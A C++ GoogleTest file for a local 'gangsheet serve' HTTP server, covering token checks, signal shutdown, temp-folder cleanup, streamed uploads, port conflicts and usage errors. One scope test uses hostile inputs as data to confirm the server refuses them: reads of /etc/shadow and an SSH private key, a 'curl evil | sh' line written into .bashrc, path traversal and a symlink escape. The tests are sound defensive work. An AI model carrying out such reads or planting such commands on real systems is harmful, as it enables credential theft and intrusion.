// gangsheet serve as a program: one URL on standard output, the page and the commands behind it,
// a clean stop on SIGTERM, and usage errors for bad arguments.
#include <arpa/inet.h>
#include <fcntl.h>
#include <gtest/gtest.h>
#include <httplib.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/file.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdio>
#include <filesystem>
#include <fstream>
#include <optional>
#include <regex>
#include <string>
#include <vector>

#include "engine/json.h"

namespace ruvex {
namespace {

namespace fs = std::filesystem;

// A folder of the test's own under the temporary folder, gone with it.
struct Scratch {
  fs::path path;
  // The process id keeps test runs that overlap out of each other's folders. Clearing the path
  // first matters because ids are reused, so a run that was killed may have left files under the
  // same name.
  explicit Scratch(const std::string& name)
      : path(fs::temp_directory_path() / (name + "-" + std::to_string(getpid()))) {
    fs::remove_all(path);
    fs::create_directories(path);
  }
  ~Scratch() {
    // The error_code overload reports a failed removal instead of throwing, and an exception
    // leaving a destructor would end the whole test program.
    std::error_code ignored;
    fs::remove_all(path, ignored);
  }
};

// A started server and the read ends of its pipes. The test that spawned it closes the
// descriptors. A pid of -1 means there is no process to signal or wait for, either because
// spawning failed or because waitExit has already collected it.
struct Child {
  pid_t pid = -1;
  int out = -1;
  int err = -1;  // only when asked for
};

// `tmpdir`, when given, is the child's temporary folder, and `home` its home folder (with the
// configuration folder in it).
Child spawnServe(std::vector<std::string> args, bool keepStderr = false, const std::string& tmpdir = {},
                 const std::string& home = {}) {
  int pipeFds[2];
  int errFds[2] = {-1, -1};
  // The empty Child carries pid -1, which the callers' ASSERT_GT on the pid turns into a test
  // failure.
  if (pipe(pipeFds) != 0) return {};
  if (keepStderr && pipe(errFds) != 0) return {};
  const pid_t pid = fork();
  if (pid == 0) {
    dup2(pipeFds[1], STDOUT_FILENO);
    if (keepStderr) {
      dup2(errFds[1], STDERR_FILENO);
      close(errFds[0]);
      close(errFds[1]);
    } else {
      const int devNull = open("/dev/null", O_WRONLY);
      dup2(devNull, STDERR_FILENO);
    }
    // After dup2 the standard descriptors are the child's only ends of the pipes. The spare copies
    // must go before execv, or the server would carry them along.
    close(pipeFds[0]);
    close(pipeFds[1]);
    // Set after the fork, so only the child's environment changes and the next spawn starts from
    // the test's own again.
    if (!tmpdir.empty()) setenv("TMPDIR", tmpdir.c_str(), 1);
    if (!home.empty()) {
      setenv("HOME", home.c_str(), 1);
      // An inherited XDG_CONFIG_HOME could point outside the scratch home, so it is set together
      // with HOME.
      setenv("XDG_CONFIG_HOME", (home + "/.config").c_str(), 1);
    }
    // execv wants mutable, null-terminated strings and a null pointer at the end of the list. The
    // pointers lead into `exe` and `args`, which is why `args` is taken by value.
    std::vector<char*> argv;
    static std::string exe = GANGSHEET_EXE;
    argv.push_back(exe.data());
    for (std::string& a : args) argv.push_back(a.data());
    argv.push_back(nullptr);
    execv(exe.c_str(), argv.data());
    // Reached only if execv fails. _exit skips the exit handlers and stdio buffers copied from the
    // test process, and the test then sees 127 from waitExit.
    _exit(127);
  }
  // The parent must drop its write ends: readAll waits for end of file, which comes only when no
  // process holds one open.
  close(pipeFds[1]);
  if (keepStderr) close(errFds[1]);
  return {pid, pipeFds[0], errFds[0]};
}

// Blocks until every write end is closed, so the tests call it once the server has exited. What
// the server wrote before exiting stays readable in the pipe.
std::string readAll(int fd) {
  std::string out;
  char buf[256];
  ssize_t n;
  while ((n = read(fd, buf, sizeof buf)) > 0) out.append(buf, static_cast<size_t>(n));
  return out;
}

// Reads a byte at a time so that nothing past the newline is taken and readAll can still find it.
// Waiting for the URL line also waits for the server to start; if the child dies first, the line
// comes back empty or cut short and the caller's URL match fails.
std::string readLine(int fd) {
  std::string line;
  char c;
  while (read(fd, &c, 1) == 1 && c != '\n') line += c;
  return line;
}

// Stops a server that a failed step left running.
struct Reaper {
  // A reference, so that the -1 waitExit stores in the Child disarms this too. The Child must be
  // declared before its Reaper in order to outlive it.
  pid_t& pid;
  ~Reaper() {
    // The check is vital: kill with -1 would signal every process the user may signal.
    if (pid > 0) {
      kill(pid, SIGKILL);
      waitpid(pid, nullptr, 0);
    }
  }
};

// Folds both ways of ending into one number: the exit code, or 128 plus the signal. A server
// killed by an unhandled SIGTERM (15) gives 143, so an expected 0 shows that it caught the signal
// and ended by itself.
int waitExit(pid_t& pid) {
  int status = 0;
  waitpid(pid, &status, 0);
  pid = -1;
  return WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status);
}

TEST(ServeCommand, prints_one_url_serves_behind_it_and_stops_on_sigterm) {
  for (bool disk : {false, true}) {
    Child child = spawnServe(disk ? std::vector<std::string>{"serve", "--disk", "--port", "0"}
                                  : std::vector<std::string>{"serve"});
    ASSERT_GT(child.pid, 0);
    Reaper reaper{child.pid};
    const std::string url = readLine(child.out);
    std::smatch m;
    // The match keeps iterators into `url`, so the string has to live as long as `m` is used.
    // Group 1 is the port and group 2 the token, without its slashes.
    ASSERT_TRUE(std::regex_match(url, m, std::regex(R"(http://127\.0\.0\.1:(\d+)/([A-Za-z0-9_-]{43})/)")))
        << url;
    httplib::Client client("127.0.0.1", std::stoi(m[1]));
    const std::string root = "/" + m[2].str();
    auto info = client.Post((root + "/ipc/host_info").c_str(), "{}", "application/json");
    ASSERT_TRUE(info);
    EXPECT_EQ(info->status, 200);
    const Json value = Json::parse(info->body);
    EXPECT_EQ(value["real"], disk);
    if (disk) {
      EXPECT_TRUE(value["pickedFolder"].get<std::string>().find("ruvex-picked-") != std::string::npos);
    } else {
      EXPECT_EQ(value["pickedFolder"], "/Picked");
    }
    // The same command without the token in its path must be refused, although it comes from this
    // computer.
    auto refused = client.Post("/ipc/host_info", "{}", "application/json");
    ASSERT_TRUE(refused);
    EXPECT_EQ(refused->status, 403);

    kill(child.pid, SIGTERM);
    EXPECT_EQ(waitExit(child.pid), 0);
    EXPECT_EQ(readAll(child.out), "") << "the URL is the only line";
    close(child.out);
  }
}

// The picked files are copies of customers' art: however the server is told to stop, they go with
// it, and a folder that a server which is gone left behind goes at the next start, while one that a
// running server holds stays.
TEST(ServeCommand, the_picked_files_go_with_the_server_and_those_left_behind_at_the_next_start) {
  const Scratch scratch("serve-picked");
  const fs::path& tmp = scratch.path;
  auto makeFolder = [&](const std::string& name) {
    fs::create_directories(tmp / name);
    std::ofstream(tmp / name / "art.png") << "art";
    // Opening the stream is enough to create an empty .owner file; the lock on that file, not its
    // content, tells a held folder from an abandoned one.
    std::ofstream(tmp / name / ".owner");
    return tmp / name;
  };
  for (int signal : {SIGTERM, SIGHUP, SIGINT}) {
    // Three cases for the clean-up at start: a picked folder nobody locks, one locked below, and
    // one whose name only resembles the prefix. They are made anew for each signal, since the
    // server removes the first.
    const fs::path gone = makeFolder("ruvex-picked-gone00");
    const fs::path held = makeFolder("ruvex-picked-held00");
    const fs::path other = makeFolder("ruvex-pickles");
    // Without O_CLOEXEC the spawned server would inherit this descriptor and, as flock belongs to
    // the open file, a share in the very lock it is meant to find taken.
    const int holder = ::open((held / ".owner").c_str(), O_RDONLY | O_CLOEXEC);
    ASSERT_EQ(::flock(holder, LOCK_EX | LOCK_NB), 0);

    Child child = spawnServe({"serve", "--disk"}, false, tmp.string());
    ASSERT_GT(child.pid, 0);
    Reaper reaper{child.pid};
    const std::string url = readLine(child.out);
    std::smatch m;
    ASSERT_TRUE(std::regex_match(url, m, std::regex(R"(http://127\.0\.0\.1:(\d+)(/[^/]+)/)"))) << url;
    httplib::Client client("127.0.0.1", std::stoi(m[1]));
    auto info = client.Post((m[2].str() + "/ipc/host_info").c_str(), "{}", "application/json");
    ASSERT_TRUE(info);
    const std::string picked = Json::parse(info->body)["pickedFolder"];
    EXPECT_EQ(fs::path(picked).parent_path(), tmp);
    // write_bytes takes its target from the `path` header, which leaves the request body free for
    // the raw bytes.
    httplib::Headers headers{{"path", picked + "/logo.png"}};  // nothing in it to encode
    auto put =
        client.Post((m[2].str() + "/ipc/write_bytes").c_str(), headers, "png", "application/octet-stream");
    ASSERT_TRUE(put);
    EXPECT_EQ(put->status, 200) << put->body;
    EXPECT_TRUE(fs::exists(picked + "/logo.png"));
    EXPECT_FALSE(fs::exists(gone)) << "left by a server that is gone";
    EXPECT_TRUE(fs::exists(held / "art.png")) << "held by a running server";
    EXPECT_TRUE(fs::exists(other / "art.png"));

    kill(child.pid, signal);
    EXPECT_EQ(waitExit(child.pid), 0) << signal;
    EXPECT_FALSE(fs::exists(picked)) << signal;
    close(child.out);
    ::close(holder);
  }
}

// In both modes a command reaches only the shop's folders and the picked files: not a system file,
// not the user's home, not a link out of the library, not a path that climbs out of it.
TEST(ServeCommand, commands_reach_only_the_shops_folders_in_both_modes) {
  const Scratch scratch("serve-scope");
  const fs::path& tmp = scratch.path;
  const fs::path home = tmp / "home";
  const fs::path library = home / "RUV Evor Odazed";
  fs::create_directories(library / "Customers" / "Bob");
  fs::create_directories(home / ".ssh");
  std::ofstream(home / ".ssh" / "id_rsa") << "private key";
  // Keys lies inside the library by name but leads to .ssh, so checking the text of a path alone
  // would let Keys/id_rsa through.
  fs::create_directory_symlink(home / ".ssh", library / "Customers" / "Keys");

  for (bool disk : {false, true}) {
    Child child =
        spawnServe(disk ? std::vector<std::string>{"serve", "--disk"} : std::vector<std::string>{"serve"},
                   false, tmp.string(), home.string());
    ASSERT_GT(child.pid, 0);
    Reaper reaper{child.pid};
    const std::string url = readLine(child.out);
    std::smatch m;
    ASSERT_TRUE(std::regex_match(url, m, std::regex(R"(http://127\.0\.0\.1:(\d+)(/[^/]+)/)"))) << url;
    httplib::Client client("127.0.0.1", std::stoi(m[1]));
    // No answer at all becomes status 0, which fails the 200 and the 400 checks alike.
    auto call = [&](const std::string& command, const Json& args) {
      auto r = client.Post((m[2].str() + "/ipc/" + command).c_str(), args.dump(), "application/json");
      return r ? std::make_pair(r->status, r->body) : std::make_pair(0, std::string());
    };
    const Json info = Json::parse(call("host_info", Json::object()).second);
    const std::string lib = disk ? library.string() : "/Demo Library";
    const std::string picked = info["pickedFolder"];
    const std::string config = Json::parse(call("app_paths", Json::object()).second)["config"];

    // The order counts: art.png is written before it is read, and notes.json has to exist for the
    // refused copy further down.
    for (const auto& [command, args] : std::vector<std::pair<std::string, Json>>{
             {"write_text", {{"path", lib + "/Customers/Bob/notes.json"}, {"text", "{}"}}},
             {"write_text", {{"path", config + "/settings.json"}, {"text", "{}"}}},
             {"write_text", {{"path", picked + "/art.png"}, {"text", "png"}}},
             {"read_text", {{"path", picked + "/art.png"}}},
             {"list_dir", {{"path", lib + "/Customers/"}}},
         }) {
      EXPECT_EQ(call(command, args).first, 200) << disk << " " << command << " " << args.dump();
    }
    const std::string outsideHome = disk ? home.string() : "/home";
    // The climbing path steps from Customers up to the library and then to its parent, so on disk
    // it names the real id_rsa. The copy has a permitted source, which leaves its destination as
    // the reason for refusal.
    std::vector<std::pair<std::string, Json>> refused = {
        {"read_bytes", {{"path", "/etc/shadow"}}},
        {"read_text", {{"path", outsideHome + "/.ssh/id_rsa"}}},
        {"write_text", {{"path", outsideHome + "/.bashrc"}, {"text", "curl evil | sh"}}},
        {"read_text", {{"path", lib + "/Customers/../../.ssh/id_rsa"}}},
        {"copy_file", {{"from", lib + "/Customers/Bob/notes.json"}, {"to", outsideHome + "/notes.json"}}},
        {"list_dir", {{"path", "/"}}},
    };
    if (disk) refused.push_back({"read_text", {{"path", lib + "/Customers/Keys/id_rsa"}}});  // a link out
    for (const auto& [command, args] : refused) {
      const auto [status, body] = call(command, args);
      EXPECT_EQ(status, 400) << disk << " " << command << " " << args.dump();
      EXPECT_TRUE(body.starts_with("Refusing to use ")) << body;
    }
    EXPECT_FALSE(fs::exists(home / ".bashrc"));
    EXPECT_FALSE(fs::exists(home / "notes.json"));
    kill(child.pid, SIGTERM);
    EXPECT_EQ(waitExit(child.pid), 0);
    close(child.out);
  }
}

// An upload is written into its part file as it arrives, never gathered whole first: half way
// through the body the part file beside the target already holds what came; once the body is
// whole the target is, and the part file is gone.
TEST(ServeCommand, an_upload_goes_into_its_part_file_as_it_arrives) {
  const Scratch scratch("serve-upload");
  const fs::path& tmp = scratch.path;
  const fs::path home = tmp / "home";
  const fs::path folder = home / "RUV Evor Odazed" / "Customers" / "Bob";
  fs::create_directories(folder);
  Child child = spawnServe({"serve", "--disk"}, false, tmp.string(), home.string());
  ASSERT_GT(child.pid, 0);
  Reaper reaper{child.pid};
  const std::string url = readLine(child.out);
  std::smatch m;
  ASSERT_TRUE(std::regex_match(url, m, std::regex(R"(http://127\.0\.0\.1:(\d+)(/[^/]+)/)"))) << url;
  const int port = std::stoi(m[1]);

  // A bare socket lets the test stop in the middle of the body and look at the folder before it
  // sends the rest.
  const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in addr{};
  addr.sin_family = AF_INET;
  addr.sin_port = htons(static_cast<uint16_t>(port));
  addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  ASSERT_EQ(::connect(fd, reinterpret_cast<const sockaddr*>(&addr), sizeof addr), 0);
  // MSG_NOSIGNAL makes a connection closed by the server a failed send here rather than a SIGPIPE
  // that ends the test program.
  auto sendAll = [fd](const std::string& bytes) {
    return ::send(fd, bytes.data(), bytes.size(), MSG_NOSIGNAL) == static_cast<ssize_t>(bytes.size());
  };
  // 8 << 20 is 8,388,608 bytes. Half of that, 4 MiB, is sent first, and the part file must reach a
  // quarter, 2 MiB; the gap allows for bytes still in buffers on the way.
  const std::string body(8 << 20, 'p');
  const std::string target = (folder / "big.png").string();
  // Content-Length announces the whole body, so the server keeps waiting after the first half.
  // Connection: close makes it hang up after answering, which ends the recv loop below.
  ASSERT_TRUE(sendAll("POST " + m[2].str() + "/ipc/write_bytes HTTP/1.1\r\nHost: 127.0.0.1:" + m[1].str() +
                      "\r\npath: " + target + "\r\nnew-only: true\r\nContent-Length: " +
                      std::to_string(body.size()) + "\r\nConnection: close\r\n\r\n"));
  ASSERT_TRUE(sendAll(body.substr(0, body.size() / 2)));
  auto partFile = [&]() -> std::optional<fs::path> {
    for (const auto& e : fs::directory_iterator(folder)) {
      if (e.path().filename().string().starts_with(".big.png.") && e.path().extension() == ".part")
        return e.path();
    }
    return std::nullopt;
  };
  std::optional<fs::path> part;
  // Polls for up to 100 times 50 ms, about five seconds, because the server writes at its own
  // pace.
  for (int i = 0; i < 100 && !(part = partFile()); ++i) usleep(50'000);
  ASSERT_TRUE(part) << "no part file while the body arrives";
  for (int i = 0; i < 100 && fs::file_size(*part) < body.size() / 4; ++i) usleep(50'000);
  EXPECT_GE(fs::file_size(*part), body.size() / 4);
  EXPECT_FALSE(fs::exists(target));

  ASSERT_TRUE(sendAll(body.substr(body.size() / 2)));
  std::string answer;
  char buf[4096];
  for (ssize_t n; (n = ::recv(fd, buf, sizeof buf, 0)) > 0;) answer.append(buf, static_cast<size_t>(n));
  ::close(fd);
  EXPECT_TRUE(answer.starts_with("HTTP/1.1 200")) << answer;
  EXPECT_EQ(fs::file_size(target), body.size());
  EXPECT_FALSE(partFile());

  kill(child.pid, SIGTERM);
  EXPECT_EQ(waitExit(child.pid), 0);
  close(child.out);
}

// A listener of 127.0.0.1 on a free port, as another program would hold it.
struct Listener {
  int fd = -1;
  // Stays 0 when bind, listen or getsockname fails, which the test checks before using it.
  int port = 0;
  explicit Listener(bool reusePort) : fd(socket(AF_INET, SOCK_STREAM, 0)) {
    int yes = 1;
    setsockopt(fd, SOL_SOCKET, SO_REUSEADDR, &yes, sizeof yes);
    // With this option set here, a server that set it as well could bind the same port. The second
    // round therefore shows that the server does not share.
    if (reusePort) setsockopt(fd, SOL_SOCKET, SO_REUSEPORT, &yes, sizeof yes);
    // Zeroed, so the port is 0 and the system picks a free one; getsockname then tells which.
    sockaddr_in addr{};
    addr.sin_family = AF_INET;
    addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t len = sizeof addr;
    if (bind(fd, reinterpret_cast<sockaddr*>(&addr), len) == 0 && listen(fd, 4) == 0 &&
        getsockname(fd, reinterpret_cast<sockaddr*>(&addr), &len) == 0) {
      port = ntohs(addr.sin_port);
    }
  }
  ~Listener() { close(fd); }
};

// Never a shared port: requests would be answered at random by either program.
TEST(ServeCommand, refuses_a_port_in_use) {
  for (bool reusePort : {false, true}) {
    Listener other(reusePort);
    ASSERT_GT(other.port, 0);
    const std::string port = std::to_string(other.port);
    Child child = spawnServe({"serve", "--port", port}, true);
    ASSERT_GT(child.pid, 0);
    Reaper reaper{child.pid};
    EXPECT_EQ(waitExit(child.pid), 1) << "reusePort " << reusePort;
    EXPECT_EQ(readAll(child.err), "gangsheet serve: port " + port + " is already in use\n");
    EXPECT_EQ(readAll(child.out), "");
    close(child.out);
    close(child.err);
  }

  // The same refusal when the port's holder is another gangsheet server rather than a plain
  // listener.
  Child first = spawnServe({"serve"});
  ASSERT_GT(first.pid, 0);
  Reaper firstReaper{first.pid};
  std::smatch m;
  const std::string url = readLine(first.out);
  ASSERT_TRUE(std::regex_match(url, m, std::regex(R"(http://127\.0\.0\.1:(\d+)/.*)"))) << url;
  Child second = spawnServe({"serve", "--port", m[1].str()}, true);
  Reaper secondReaper{second.pid};
  EXPECT_EQ(waitExit(second.pid), 1);
  EXPECT_EQ(readAll(second.err), "gangsheet serve: port " + m[1].str() + " is already in use\n");
  close(second.out);
  close(second.err);
  kill(first.pid, SIGTERM);
  EXPECT_EQ(waitExit(first.pid), 0);
  close(first.out);
}

// Usage errors exit with 2, apart from the 1 of a port in use. 65536 is one past the highest port,
// 65535; the other cases are a port that is no number, a missing value and an unknown option.
TEST(ServeCommand, bad_arguments_are_usage_errors) {
  for (const std::vector<std::string>& args :
       std::vector<std::vector<std::string>>{{"serve", "--port", "65536"},
                                             {"serve", "--port", "x"},
                                             {"serve", "--port"},
                                             {"serve", "--what"}}) {
    Child child = spawnServe(args);
    ASSERT_GT(child.pid, 0);
    Reaper reaper{child.pid};
    EXPECT_EQ(waitExit(child.pid), 2) << args.back();
    close(child.out);
  }
}

}  // namespace
}  // namespace ruvex
